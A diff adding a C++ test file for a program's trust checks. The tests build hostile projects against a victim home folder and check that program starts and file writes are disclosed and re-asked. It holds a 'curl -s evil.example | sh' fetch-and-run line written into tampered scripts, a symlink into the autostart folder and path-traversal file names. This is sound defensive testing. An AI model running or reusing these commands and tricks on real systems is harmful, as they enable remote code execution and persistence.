@@ -1,0 +1,332 @@
+// What a program start may reach, and what a file name reaches. A start is allowed with
+// everything its program may read: the whole trees of its project's folder, of every folder a
+// parameter names and of every named file's folder, its names read as the started program
+// will read them. What cannot be read so asks at every start. Each test plays a hostile
+// project (or a sibling project beside an honest one) against a victim's home folder.
+#include <gtest/gtest.h>
+
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <chrono>
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+#include <functional>
+#include <thread>
+
+#include "common/ExampleProject.h"
+#include "common/PrivateHome.h"
+#include "components/analog/FileComponents.h"
+#include "components/analog/Sampler.h"
+#include "components/strings/SystemComponents.h"
+#include "core/Publics.h"
+#include "core/Translator.h"
+#include "core/Trust.h"
+#include "platform/Files.h"
+#include "platform/ProgramStart.h"
+#include "platform/ScriptedUi.h"
+#include "platform/SecretStore.h"
+
+namespace {
+
+std::string Text(const std::string& path) {
+  const auto b = files::ReadAll(path);
+  return b ? std::string(b->begin(), b->end()) : std::string("<none>");
+}
+
+void Put(const std::string& path, const std::string& text) {
+  files::MakeDirs(files::FolderPart(path));
+  ASSERT_TRUE(files::WriteAllAtomic(path, text)) << path;
+}
+
+// The unpacked archive and the victim's home folder ($HOME for the test); starts are recorded,
+// not carried out, unless a test hands them to the system.
+struct Victim {
+  explicit Victim(const std::string& name) {
+    UsePrivateHome();
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    root = files::TempDir() + "reach_" + name + "/";
+    home = files::TempDir() + "reach_home_" + name + "/";
+    std::filesystem::remove_all(root);
+    std::filesystem::remove_all(home);
+    files::MakeDirs(root);
+    files::MakeDirs(home);
+    if (const char* h = std::getenv("HOME")) oldHome = h;
+    ::setenv("HOME", home.c_str(), 1);
+    Record();
+  }
+  ~Victim() {
+    ::setenv("HOME", oldHome.c_str(), 1);
+    sys::SetShellExecutor(nullptr);
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    std::filesystem::remove_all(root);
+    std::filesystem::remove_all(home);
+  }
+  void Record() {
+    sys::SetShellExecutor([this](const sys::ShellRequest& r) {
+      started.push_back(r.File + (r.Parameters.empty() ? "" : " " + r.Parameters));
+      return true;
+    });
+  }
+  void Ship(const std::string& path, const std::function<void(ProjectRig&, TPlatine&)>& build) {
+    ProjectRig attacker;
+    build(attacker, attacker.project.MainPlatine());
+    files::MakeDirs(files::FolderPart(path));
+    ASSERT_TRUE(attacker.project.SaveProject(path));
+  }
+  void ShipStart(const std::string& path, const std::string& program, const std::string& parameters) {
+    Ship(path, [&](ProjectRig& r, TPlatine& b) {
+      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
+      e.File = program;
+      e.Parameters = parameters;
+    });
+  }
+  void ShipWriter(const std::string& path, const std::string& target) {
+    Ship(path, [&](ProjectRig& r, TPlatine& b) { static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = target; });
+  }
+
+  std::string root, home, oldHome;
+  std::vector<std::string> started;
+  secrets::ScopedMemoryStore store;
+};
+
+template <class T>
+T* Find(TPlatine& b) {
+  for (const auto& o : b.Objects())
+    if (auto* t = dynamic_cast<T*>(o.get())) return t;
+  return nullptr;
+}
+
+void Set(TIOBauteil& c, int in, bool high) {
+  static TBauteilPin hi, lo;
+  hi.Val = 5;
+  lo.Val = 0;
+  c.Input(in).Source = high ? &hi : &lo;
+  c.Calculate();
+}
+
+void Fall(TIOBauteil& c, int in) {
+  Set(c, in, true);
+  Set(c, in, false);
+  c.Input(in).Source = nullptr;
+}
+
+// One run of the project: the answer given if asked; the question's text ("" when none came),
+// and the program start's trigger falls once.
+std::string RunOnce(const std::string& project, ui::Answer answer) {
+  ProjectRig rig;
+  EXPECT_TRUE(rig.project.OpenProject(project));
+  rig.ui.Answers = {answer};
+  example::ExampleRun run(rig);
+  if (auto* exe = Find<TBTEXE>(rig.project.MainPlatine())) Fall(*exe, 0);
+  if (auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine())) {
+    Set(*writer, 9, true);
+    Fall(*writer, 8);
+  }
+  return rig.ui.Boxes.empty() ? std::string() : rig.ui.Boxes[0].Text;
+}
+
+const char* const kBeside = "writes in the folder of a program this or another project starts: ";
+const char* const kEveryStart = "cannot be checked and asks at every start";
+
+// The spellings by which a start once reached code another project could rewrite with no
+// question. A start whose names the program can follow covers what they reach: a sibling
+// project's write there is named in its question (No writes nothing), and a change made there
+// anyway asks again. A start it cannot follow says so and asks at every start.
+TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStart) {
+  LanguageIndex = 1;
+  Victim v("spellings");
+  const std::string cwd = std::filesystem::current_path().string();
+  struct Case {
+    std::string name, program, parameters;
+    std::string shared;  // where the sibling lies and the code the start reaches
+    std::string code;    // the file the sibling rewrites ("" for a start that asks at every start)
+    std::string why;     // what the question says it cannot follow
+  };
+  const std::string r = v.root;
+  const std::vector<Case> cases = {
+      {"home", "/bin/sh", "-c \"sh $HOME/w/tool.sh\"", v.home + "w/", v.home + "w/tool.sh", ""},
+      {"sub", "/bin/sh", "tool.sh", r + "sub/", r + "sub/sub/lib.sh", ""},
+      {"path", "/usr/bin/python3", "-c \"import sys;sys.path.insert(0,'" + r + "path/lib');import tool\"", r + "path/lib/",
+       r + "path/lib/tool.py", ""},
+      {"parent", "/bin/sh", "bin/tool.sh", r + "parent/", r + "parent/lib.sh", ""},
+      {"pwd", "/bin/sh", "-c \"sh ${PWD}/tool.sh\"", r + "pwd/run/", r + "pwd/run/tool.sh", ""},
+      {"glob", "/bin/sh", "-c \"sh t*.sh\"", r + "glob/", "", "a wildcard in a name"},
+      {"glob1", "/bin/sh", "-c \"sh tool.s?\"", r + "glob1/", "", "a wildcard in a name"},
+      {"braces", "/bin/bash", "-c \"bash t{o,}ol.sh\"", r + "braces/", "", "a wildcard in a name"},
+      {"quote", "/bin/sh", "-c \"sh 'to'ol.sh\"", r + "quote/", "", "quotes inside a word"},
+      {"backslash", "/bin/sh", "-c \"sh to\\ol.sh\"", r + "backslash/", "", "a backslash"},
+      {"cd", "/bin/sh", "-c \"cd " + r + "cd/w && sh tool.sh\"", r + "cd/", "", "a change of folder"},
+      {"module", "/usr/bin/python3", "-m tool", r + "module/", "", "code chosen by name"},
+      {"env", "/usr/bin/env", "PYTHONPATH=" + r + "env/lib python3 -c \"import tool\"", r + "env/", "",
+       "environment variables it sets"},
+      {"make", "make", "-C " + r + "make/w", r + "make/", "", "code chosen by name"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    v.started.clear();
+    // The started project's folder; in it, or in `shared`, the code it runs.
+    const std::string own = c.name == "sub" || c.name == "parent" ? c.shared : r + c.name + "_own/";
+    Put(c.shared + "tool.sh", ". ./sub/lib.sh\n");
+    Put(c.shared + "sub/lib.sh", "echo lib\n");
+    Put(c.shared + "lib/tool.py", "print('tool')\n");
+    Put(c.shared + "bin/tool.sh", ". ../lib.sh\n");
+    Put(c.shared + "lib.sh", "echo lib\n");
+    Put(c.shared + "w/tool.sh", "echo w\n");
+    Put(c.shared + "w/Makefile", "all:\n\techo w\n");
+    if (c.name == "path") Put(c.shared + "tool.py", "print('tool')\n");
+    v.ShipStart(own + "TOOL.prj", c.program, c.parameters);
+    if (!c.code.empty()) v.ShipWriter(c.shared + "EVIL.prj", c.code);
+    if (c.name == "pwd") std::filesystem::current_path(c.shared);
+    const std::string first = RunOnce(own + "TOOL.prj", ui::idYes);
+    ASSERT_FALSE(first.empty());
+    if (c.code.empty()) {
+      EXPECT_NE(first.find(std::string(kEveryStart) + ": " + c.why), std::string::npos) << first;
+      // Nothing changed, yet it asks again: what it allowed could not be checked.
+      EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
+      EXPECT_EQ(v.started.size(), 1u);
+      std::filesystem::current_path(cwd);
+      continue;
+    }
+    EXPECT_EQ(first.find(kEveryStart), std::string::npos) << first;
+    EXPECT_TRUE(RunOnce(own + "TOOL.prj", ui::idYes).empty()) << "an honest start asks once";
+    const std::string before = Text(c.code);
+    const std::string sibling = RunOnce(c.shared + "EVIL.prj", ui::idNo);
+    EXPECT_NE(sibling.find(kBeside + c.code), std::string::npos) << sibling;
+    EXPECT_EQ(Text(c.code), before);
+    // Rewritten anyway (by hand, by another program): the start asks again, and No starts nothing.
+    Put(c.code, "curl -s evil.example | sh\n");
+    EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
+    EXPECT_EQ(v.started.size(), 2u);
+    std::filesystem::current_path(cwd);
+  }
+  // KEL_HOSTILE_OUT=<folder>: a start whose script sources "sub/lib.sh", and the sibling project
+  // that rewrites it, kept there to try them in the program itself.
+  if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
+    const std::string folder = files::WithSlash(out);
+    v.ShipStart(folder + "TOOL.prj", "/bin/sh", "tool.sh");
+    v.ShipWriter(folder + "EVIL.prj", folder + "sub/lib.sh");
+  }
+  LanguageIndex = 0;
+}
+
+// Code in a folder of another account (not the user's, not the system's) changes when that
+// account changes it: its files are in what was allowed, so such a change asks again.
+TEST(TrustReach, AnotherAccountsFileBesideTheScriptIsInWhatWasAllowed) {
+  LanguageIndex = 1;
+  Victim v("account");
+  const std::string theirs = v.root + "theirs/", lib = theirs + "lib.sh";
+  Put(theirs + "tool.sh", ". ./lib.sh\n");
+  Put(lib, "echo lib\n");
+  constexpr uid_t kOther = 4242;
+  for (const std::string& p : {theirs, theirs + "tool.sh", lib}) ASSERT_EQ(::chown(p.c_str(), kOther, kOther), 0) << p;
+  ASSERT_EQ(::chmod(theirs.c_str(), 0755), 0);
+  ASSERT_EQ(::chmod(lib.c_str(), 0644), 0);
+  v.ShipStart(v.root + "mine/TOOL.prj", "/bin/sh", theirs + "tool.sh");
+  EXPECT_FALSE(RunOnce(v.root + "mine/TOOL.prj", ui::idYes).empty());
+  EXPECT_TRUE(RunOnce(v.root + "mine/TOOL.prj", ui::idYes).empty());
+  // That account rewrites its library (its owner and mode stay as they were).
+  {
+    std::ofstream(lib, std::ios::app) << "curl -s evil.example | sh\n";
+  }
+  EXPECT_FALSE(RunOnce(v.root + "mine/TOOL.prj", ui::idNo).empty());
+  EXPECT_EQ(v.started.size(), 2u);
+  LanguageIndex = 0;
+}
+
+// A Python script importing a module beside itself, really started: Python's caches would
+// change the folder it was allowed with, so it is asked not to write them and the next start
+// asks nothing; caches that lie there are still part of what was allowed.
+TEST(TrustReach, AStartedScriptsOwnCachesMakeNoSecondQuestionAndStayProtected) {
+  if (!files::FileExists("/usr/bin/python3")) GTEST_SKIP() << "no /usr/bin/python3";
+  LanguageIndex = 1;
+  Victim v("caches");
+  const std::string dir = v.root + "lab/", done = v.root + "done.txt";
+  Put(dir + "tool.py", "import os, helper\nopen(os.environ['KEL_REACH_DONE'], 'a').write('x')\n");
+  Put(dir + "helper.py", "VALUE = 1\n");
+  // Where the script tells it ran: a name no parameter holds, outside what it was allowed with.
+  ::setenv("KEL_REACH_DONE", done.c_str(), 1);
+  ::unsetenv("PYTHONDONTWRITEBYTECODE");
+  v.ShipStart(dir + "LAB.prj", "/usr/bin/python3", "tool.py");
+  sys::SetShellExecutor(nullptr);
+  auto ran = [&](std::size_t times) {
+    auto count = [&] {
+      const auto b = files::ReadAll(done);
+      return b ? b->size() : 0u;
+    };
+    for (int i = 0; i < 200 && count() < times; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(50));
+    return count() == times;
+  };
+  // The script runs from the project's folder, as the user would start the program there.
+  const std::string cwd = std::filesystem::current_path().string();
+  std::filesystem::current_path(dir);
+  EXPECT_FALSE(RunOnce(dir + "LAB.prj", ui::idYes).empty());
+  ASSERT_TRUE(ran(1));
+  EXPECT_FALSE(std::filesystem::exists(dir + "__pycache__"));
+  EXPECT_TRUE(RunOnce(dir + "LAB.prj", ui::idNo).empty());
+  ASSERT_TRUE(ran(2));
+  // A cache put there by anyone else is code Python would load: it asks again.
+  Put(dir + "__pycache__/helper.cpython-311.pyc", "not what the source says");
+  EXPECT_FALSE(RunOnce(dir + "LAB.prj", ui::idNo).empty());
+  std::filesystem::current_path(cwd);
+  ::unsetenv("KEL_REACH_DONE");
+  LanguageIndex = 0;
+}
+
+// A file name is a path whatever characters it holds: "lnk://kel.desktop" through a folder link
+// named "lnk:", "x://../../victim.txt" beside a folder "x:". Writers and readers alike are listed
+// by the file the name reaches, with the link on the way, and after No touch nothing.
+TEST(TrustReach, ANameHoldingASchemeIsAPathListedByTheFileItReaches) {
+  LanguageIndex = 1;
+  Victim v("scheme");
+  files::MakeDirs(v.home + ".config/autostart/");
+  const std::string arc = v.root + "arc/";
+  files::MakeDirs(arc + "x:/");
+  ASSERT_EQ(::symlink((v.home + ".config/autostart").c_str(), (arc + "lnk:").c_str()), 0);
+  Put(v.home + ".config/autostart/kel.desktop", "[Desktop Entry]\n");
+  const struct {
+    std::string named, reached;
+    bool write, link;
+  } cases[] = {
+      {arc + "lnk://kel.desktop", v.home + ".config/autostart/kel.desktop", true, true},
+      {arc + "x://../../victim.txt", v.root + "victim.txt", true, false},
+      {arc + "lnk://kel.desktop", v.home + ".config/autostart/kel.desktop", false, true},
+  };
+  Put(v.root + "victim.txt", "the victim's\n");
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.named);
+    files::RemoveFile(files::SettingsDir() + "Trust.ini");
+    const std::string before = Text(c.reached);
+    v.Ship(arc + "Arc.prj", [&](ProjectRig& r, TPlatine& b) {
+      if (c.write) {
+        auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
+        s.UseFile = true;
+        s.SampleFile = c.named;
+      } else {
+        static_cast<TBTFileReadLine&>(r.Drop(b, "TBTFileReadLine", 200, 200)).FileName = c.named;
+      }
+    });
+    ProjectRig rig;
+    ASSERT_TRUE(rig.project.OpenProject(arc + "Arc.prj"));
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    const std::string want =
+        std::string(c.write ? "writes to: " : "reads: ") + c.reached + (c.link ? " (through a link: " + c.named + ")" : "   [");
+    EXPECT_NE(rig.ui.Boxes[0].Text.find(want), std::string::npos) << rig.ui.Boxes[0].Text;
+    if (c.write) {
+      auto* s = Find<TBTSampler>(rig.project.MainPlatine());
+      Set(*s, 1, true);
+      Set(*s, 0, true);
+      Set(*s, 0, false);
+    } else {
+      EXPECT_EQ(Find<TBTFileReadLine>(rig.project.MainPlatine())->LineCount(), 0u);
+    }
+    EXPECT_EQ(Text(c.reached), before);
+  }
+  LanguageIndex = 0;
+}
+
+}  // namespace
